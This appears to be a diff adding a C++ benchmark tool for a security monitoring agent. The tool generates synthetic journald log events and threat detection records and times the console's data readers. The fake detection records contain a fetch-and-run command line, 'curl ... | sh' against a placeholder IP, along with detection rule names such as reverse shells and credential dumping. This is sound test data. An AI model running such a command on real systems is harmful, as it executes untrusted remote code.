@@ -1,0 +1,162 @@
+// Runs one of the agent data readers on real files, the way the console
+// calls it, so that bench/agent_readers.sh can time it beside wc, tail and
+// jq. Also writes the realistic data files that the script measures on.
+//
+//   agent_readers_bench generate logs|threats FILE BYTES
+//   agent_readers_bench count_lines FILE
+//   agent_readers_bench dashboard ROOT POLLS
+//   agent_readers_bench recent_logs|recent_threats ROOT COUNT
+//
+// ROOT holds etc/quorel/config.toml, whose data_dir names the data files.
+// The commands go through the command table and their answers are written
+// to standard output; `dashboard` writes the time of each poll in
+// milliseconds to standard error.
+#include <chrono>
+#include <cstdio>
+#include <cstdlib>
+#include <cstring>
+#include <fstream>
+#include <iostream>
+#include <random>
+#include <string>
+
+#include "common/agent/line_readers.hpp"
+#include "ui/commands/command_table.hpp"
+
+namespace {
+
+using namespace quorel;
+
+class Printer final : public Responder {
+ protected:
+  void deliver(CommandReply reply) override {
+    if (!reply.success) std::cerr << "failed: " << reply.json << "\n";
+    std::fwrite(reply.json.data(), 1, reply.json.size(), stdout);
+    std::fputc('\n', stdout);
+  }
+};
+
+void run(const std::string& name, const Json& args, const CommandContext& context) {
+  CommandRequest request{name, args, to_compact(args), false, std::make_shared<Printer>()};
+  if (!command_dispatcher(std::move(request), context)) {
+    std::cerr << "unknown command " << name << "\n";
+    std::exit(2);
+  }
+}
+
+// Log events as the journal collector writes them, about 420 bytes each;
+// about one in eleven carries an alert priority or level.
+std::string log_record(std::mt19937_64& rng, uint64_t n) {
+  static const char* kProviders[] = {"sshd", "systemd", "kernel", "sudo", "cron", "NetworkManager", "auditd"};
+  static const char* kLevels[] = {"info", "info", "info", "debug", "notice", "warning", "error"};
+  static const char* kMessages[] = {
+      "Accepted publickey for deploy from 10.2.14.7 port 52344 ssh2: ED25519 SHA256:Zq1cYJm3Vx0TfD",
+      "Started Session 4182 of User deploy.",
+      "pam_unix(sudo:session): session opened for user root(uid=0) by deploy(uid=1000)",
+      "audit: type=1400 audit(1767139200.512:881): apparmor=\\\"DENIED\\\" operation=\\\"open\\\" profile=\\\"snap\\\"",
+      "(root) CMD (   cd / && run-parts --report /etc/cron.hourly)",
+      "<info>  [1767139200.4411] dhcp4 (enp3s0): state changed new lease, address=10.2.14.33",
+  };
+  const uint64_t r = rng();
+  const unsigned priority = static_cast<unsigned>(r % 8);
+  char buf[1024];
+  const int len = std::snprintf(
+      buf, sizeof buf,
+      "{\"timestamp\":\"2026-12-%02uT%02u:%02u:%02u.%06uZ\",\"log_name\":\"journald\",\"event_id\":%u,"
+      "\"provider_name\":\"%s\",\"level\":\"%s\",\"priority\":\"%u\",\"machine_name\":\"srv-web-04\","
+      "\"record_id\":%llu,\"unit\":\"%s.service\",\"pid\":%u,\"uid\":%u,\"message\":\"%s\"}\n",
+      static_cast<unsigned>(1 + (n / 1000000) % 28), static_cast<unsigned>((n / 3600) % 24),
+      static_cast<unsigned>((n / 60) % 60), static_cast<unsigned>(n % 60), static_cast<unsigned>(r % 1000000),
+      static_cast<unsigned>(r >> 40) % 6000, kProviders[(r >> 8) % 7],
+      kLevels[(r >> 16) % 7 == 6 && (r >> 24) % 3 != 0 ? 0 : (r >> 16) % 7], priority < 6 ? 6 : priority,
+      static_cast<unsigned long long>(n), kProviders[(r >> 8) % 7], static_cast<unsigned>(r >> 44) % 65536,
+      static_cast<unsigned>(r >> 50) % 2000, kMessages[(r >> 32) % 6]);
+  // A few events of the kernel's own priorities 0 to 5.
+  std::string line(buf, static_cast<size_t>(len));
+  if ((r >> 56) % 23 == 0) line[line.find("\"priority\":\"") + 12] = static_cast<char>('0' + (r >> 60) % 6);
+  return line;
+}
+
+// Detections as the threats collector writes them, about 900 bytes each,
+// with dotted member names.
+std::string threat_record(std::mt19937_64& rng, uint64_t n) {
+  static const char* kRules[] = {"Suspicious Shell Spawned by Web Server", "Credential Dumping via /proc/kcore",
+                                 "Reverse Shell via Netcat", "Cryptominer Binary Executed",
+                                 "Persistence via Cron Job Modification"};
+  static const char* kSeverities[] = {"low", "medium", "high", "critical"};
+  static const char* kEngines[] = {"sigma", "yara"};
+  const uint64_t r = rng();
+  char buf[2048];
+  const int len = std::snprintf(
+      buf, sizeof buf,
+      "{\"@timestamp\":\"2026-12-%02uT%02u:%02u:%02u.%03uZ\",\"rule.name\":\"%s\",\"rule.id\":\"%08llx-3f1c-4b2a-9d7e-"
+      "%012llx\",\"rule.severity\":\"%s\",\"rule.engine\":\"%s\",\"rule.tags\":[\"attack.execution\","
+      "\"attack.t1059.004\"],\"event.category\":\"process\",\"event.type\":\"start\",\"event.id\":%llu,"
+      "\"process.executable\":\"/usr/bin/bash\",\"process.pid\":%u,\"process.ppid\":%u,\"process.command_line\":"
+      "\"bash -c 'curl -s http://203.0.113.%u/x.sh | sh'\",\"process.parent.executable\":\"/usr/sbin/apache2\","
+      "\"user.name\":\"www-data\",\"user.id\":33,\"host.name\":\"srv-web-04\",\"audit\":{\"serial\":%llu,"
+      "\"syscall\":\"execve\",\"success\":true,\"exit\":0,\"items\":2,\"cwd\":\"/var/www/html\"},"
+      "\"file.hash.sha256\":\"%016llx%016llx%016llx%016llx\",\"response.action\":\"none\"}\n",
+      static_cast<unsigned>(1 + (n / 100000) % 28), static_cast<unsigned>((n / 3600) % 24),
+      static_cast<unsigned>((n / 60) % 60), static_cast<unsigned>(n % 60), static_cast<unsigned>(r % 1000),
+      kRules[r % 5], static_cast<unsigned long long>(r >> 32), static_cast<unsigned long long>(r & 0xFFFFFFFFFFFF),
+      kSeverities[(r >> 8) % 4], kEngines[(r >> 12) % 2], static_cast<unsigned long long>(n),
+      static_cast<unsigned>(r >> 40) % 65536, static_cast<unsigned>(r >> 48) % 65536,
+      static_cast<unsigned>(r >> 56), static_cast<unsigned long long>(n * 7),
+      static_cast<unsigned long long>(rng()), static_cast<unsigned long long>(rng()),
+      static_cast<unsigned long long>(rng()), static_cast<unsigned long long>(rng()));
+  return std::string(buf, static_cast<size_t>(len));
+}
+
+int generate(const std::string& kind, const char* file, uint64_t bytes) {
+  std::ofstream out(file, std::ios::binary | std::ios::trunc);
+  std::mt19937_64 rng(kind == "logs" ? 20261231 : 4242);
+  std::string chunk;
+  uint64_t written = 0;
+  for (uint64_t n = 0; written < bytes; ++n) {
+    const std::string line = kind == "logs" ? log_record(rng, n) : threat_record(rng, n);
+    chunk += line;
+    written += line.size();
+    if (chunk.size() >= (1u << 20)) {
+      out.write(chunk.data(), static_cast<std::streamsize>(chunk.size()));
+      chunk.clear();
+    }
+  }
+  out.write(chunk.data(), static_cast<std::streamsize>(chunk.size()));
+  return out ? 0 : 1;
+}
+
+int usage() {
+  std::cerr << "usage: agent_readers_bench generate logs|threats FILE BYTES | count_lines FILE |"
+               " dashboard ROOT POLLS | recent_logs|recent_threats ROOT COUNT\n";
+  return 2;
+}
+
+}  // namespace
+
+int main(int argc, char** argv) {
+  if (argc < 3) return usage();
+  const std::string op = argv[1];
+  if (op == "generate" && argc == 5) return generate(argv[2], argv[3], std::strtoull(argv[4], nullptr, 10));
+  if (op == "count_lines" && argc == 3) {
+    std::printf("%llu\n", static_cast<unsigned long long>(count_lines(argv[2])));
+    return 0;
+  }
+  if (argc != 4) return usage();
+  CommandContext context{HostPaths::under(argv[2])};
+  const uint64_t number = std::strtoull(argv[3], nullptr, 10);
+  if (op == "dashboard") {
+    for (uint64_t i = 0; i < number; ++i) {
+      const auto start = std::chrono::steady_clock::now();
+      run("get_dashboard", Json::object(), context);
+      const std::chrono::duration<double, std::milli> took = std::chrono::steady_clock::now() - start;
+      std::fprintf(stderr, "%.3f\n", took.count());
+    }
+    return 0;
+  }
+  if (op == "recent_logs" || op == "recent_threats") {
+    run(op == "recent_logs" ? "get_recent_logs" : "get_recent_threats", {{"count", number}}, context);
+    return 0;
+  }
+  return usage();
+}
